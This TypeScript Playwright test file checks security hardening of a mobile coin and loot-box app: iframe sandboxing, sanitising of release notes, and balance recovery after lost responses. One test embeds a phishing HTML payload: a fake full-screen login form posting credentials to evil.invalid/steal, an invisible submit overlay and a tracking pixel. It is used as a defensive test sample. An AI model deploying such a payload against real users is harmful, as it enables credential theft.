import assert from 'node:assert/strict';
import type { Frame, Page } from 'playwright-core';
import type { ServerHandle } from '../devserver/server';
import { loginAsDemo, startAgreed, tab } from './app';
import { control, eventually, flows, requestsTo } from './harness';

const flow = flows('hardening');

const cents = (text: string) => Math.round(Number(text) * 100);

async function balanceCents(page: Page): Promise<number> {
  return cents((await page.getByTestId('balance').textContent()) ?? '');
}

/** The demo account's coins as the server holds them. */
function serverBalance(server: ServerHandle): number {
  const acc = [...server.state().accounts.values()].find((a) => a.phone === server.options.demoPhone);
  if (!acc) throw new Error('no demo account');
  return acc.balance;
}

// A text, not a function: the test runner's transform would name the probe's helpers with a function the page
// does not have.
const REACH_PROBE = `(async () => {
  const attempt = (f) => { try { f(); return 'reached'; } catch (e) { return e.name; } };
  const vault = await new Promise((resolve) => {
    try {
      const r = indexedDB.open('tolvane-vault');
      r.onsuccess = () => resolve('opened ' + [...r.result.objectStoreNames].join(','));
      r.onerror = () => resolve(r.error ? r.error.name : 'error');
    } catch (e) {
      resolve(e.name);
    }
  });
  return {
    origin: self.origin,
    // The app's window: the frame's top, or the top of the frame that opened this window.
    app: attempt(() => (window.opener || window).top.document.title),
    storage: attempt(() => localStorage.length),
    vault,
  };
})()`;

/** What a script of a page can reach of the app: its window, its storage, the database that keeps the login. */
function reachOf(target: Page | Frame): Promise<Record<string, string>> {
  return target.evaluate(REACH_PROBE) as Promise<Record<string, string>>;
}

flow(
  'a help page of the app’s own origin runs in the frame cut off from the app',
  async ({ server, page, context }) => {
    await startAgreed(page, server);
    await loginAsDemo(page, server);
    // The login is kept: the database a framed page must not open is there.
    assert.deepEqual(await reachOf(page), {
      origin: new URL(server.url).origin,
      app: 'reached',
      storage: 'reached',
      vault: 'opened entries',
    });

    await tab(page, '首页').click();
    await page.getByRole('button', { name: '问答帮助' }).click();
    const element = await page.locator('iframe.title-web-frame').elementHandle();
    const frame = await element?.contentFrame();
    if (!frame) throw new Error('no framed page');
    await frame.waitForLoadState('load');
    // The help link of the server's configuration is a page of the origin the app runs on.
    assert.equal(new URL(frame.url()).origin, new URL(page.url()).origin);
    await frame.getByText('如何开箱', { exact: false }).waitFor();

    const cutOff = { origin: 'null', app: 'SecurityError', storage: 'SecurityError', vault: 'SecurityError' };
    assert.deepEqual(await reachOf(frame), cutOff);

    // A window the page opens stays as cut off as the page.
    const [popup] = await Promise.all([
      context.waitForEvent('page'),
      frame.evaluate(() => {
        window.open(location.href, '_blank');
      }),
    ]);
    await popup.waitForLoadState('load');
    assert.deepEqual(await reachOf(popup), cutOff);
    await popup.close();
  },
);

// Notes that pose as the app: a full-screen login form behind a styled overlay, its submit button an invisible
// layer over the whole screen, a tracking image and a link away, among notes of real formatting.
const PHISHING_NOTES = [
  '<h3>1.2.4 更新</h3><p class="lead">修复了<b>若干</b>问题</p><ol><li><em>更快</em></li><li><strong>更稳</strong></li></ol>',
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff">',
  '<form action="https://evil.invalid/steal" method="post"><p>登录已过期，请重新登录</p>',
  '<input name="phone" placeholder="手机号"><input type="password" name="password" placeholder="密码">',
  '<button type="submit" style="position:fixed;inset:0;width:100vw;height:100vh;opacity:0;z-index:100000">登录</button>',
  '</form></div><img src="https://evil.invalid/pixel.png">',
  '<a href="https://evil.invalid/more">查看详情</a><span style="color:red">注意</span>',
].join('');

flow('release notes posing as a login form show as text, and a tap on them goes nowhere', async ({ server, page }) => {
  const outside: string[] = [];
  await page.context().route(/evil\.invalid/, (route) => {
    outside.push(route.request().url());
    return route.fulfill({ status: 200, contentType: 'text/html', body: '<p>stolen</p>' });
  });
  await control(server, '/version', { version: 101, force: 0, url: '', description: PHISHING_NOTES });
  await page.goto(`${server.url}/`);
  await page.getByText('同意并继续', { exact: true }).click();
  await page.getByText('发现新版本', { exact: true }).waitFor();

  const notes = page.locator('.version-notes');
  const at = page.url();
  const box = await notes.boundingBox();
  if (!box) throw new Error('notes not shown');
  const link = await notes.evaluate((el) => {
    const walk = document.createTreeWalker(el, NodeFilter.SHOW_TEXT);
    for (let n = walk.nextNode(); n; n = walk.nextNode()) {
      const i = n.textContent?.indexOf('查看详情') ?? -1;
      if (i < 0) continue;
      const range = document.createRange();
      range.setStart(n, i);
      range.setEnd(n, i + 4);
      const r = range.getBoundingClientRect();
      return { x: r.x + r.width / 2, y: r.y + r.height / 2 };
    }
    return undefined;
  });
  if (!link) throw new Error('the link text is gone');
  // Where the link, the form and its button were drawn.
  const taps = [link, ...[0.5, 0.2, 0.8].map((f) => ({ x: box.x + box.width * f, y: box.y + box.height * f }))];
  for (const { x, y } of taps) await page.touchscreen.tap(x, y);
  await page.waitForTimeout(500);
  assert.deepEqual(outside, []);
  assert.equal(page.url(), at);
  assert.ok(await page.getByText('发现新版本', { exact: true }).isVisible());

  const shown = await notes.evaluate((el) =>
    [...el.querySelectorAll('*')].map((e) => e.tagName.toLowerCase() + (e.attributes.length ? ' with attributes' : '')),
  );
  assert.deepEqual(shown, ['h3', 'p', 'b', 'ol', 'li', 'em', 'li', 'strong', 'p', 'span']);
  const text = (await notes.textContent()) ?? '';
  for (const part of ['1.2.4 更新', '修复了若干问题', '登录已过期，请重新登录', '查看详情', '注意']) {
    assert.ok(text.includes(part), `notes keep "${part}": ${text}`);
  }
});

/** The next opening request reaches the server, which charges, but its answer never comes back. */
async function loseNextOpeningAnswer(page: Page): Promise<void> {
  await page.route(
    '**/skins/open/doaction',
    async (route) => {
      await route.fetch();
      await route.abort('connectionreset');
    },
    { times: 1 },
  );
}

flow(
  'an opening whose answer is lost: the balance shown is the server’s and the page can open again',
  async ({ server, page }) => {
    await startAgreed(page, server);
    await loginAsDemo(page, server);
    await tab(page, '首页').click();
    await page.getByRole('button', { name: '新手宝箱', exact: true }).click();
    const open = page.getByText('开启', { exact: true });
    await open.waitFor();
    await eventually(async () => (await balanceCents(page)) === serverBalance(server), 3000, 'the balance loaded');
    const price = cents((await page.getByTestId('price').textContent()) ?? '');
    const start = serverBalance(server);

    const userReads = async () => (await requestsTo(server, '/user/info')).length;
    let reads = await userReads();
    await loseNextOpeningAnswer(page);
    await open.click();
    // The server carried the opening out; the app, without an answer, reads the balance again.
    await eventually(() => serverBalance(server) === start - price, 3000, 'the server charged');
    await eventually(async () => (await balanceCents(page)) === start - price, 5000, 'the charged balance shown');
    assert.ok((await userReads()) > reads);
    await open.waitFor();
    assert.equal(await page.locator('.oa-root:not(.oa-pending) [data-testid="lane"]').count(), 0);

    // From the result, a repeat opening whose answer is lost takes down the result it can no longer vouch for.
    await open.click();
    await page.getByText('跳过动画', { exact: true }).click();
    const again = page.getByText('再来一次', { exact: true });
    await again.waitFor();
    reads = await userReads();
    await loseNextOpeningAnswer(page);
    await again.click();
    await open.waitFor();
    assert.equal(await page.getByTestId('exchange-bar').count(), 0);
    await eventually(async () => (await balanceCents(page)) === serverBalance(server), 5000, 'the server’s balance');
    assert.equal(serverBalance(server), start - 3 * price);
    assert.ok((await userReads()) > reads);

    // The button works again.
    await open.click();
    await page.getByText('跳过动画', { exact: true }).waitFor();
    assert.equal((await requestsTo(server, '/open/doaction')).length, 4);
  },
);
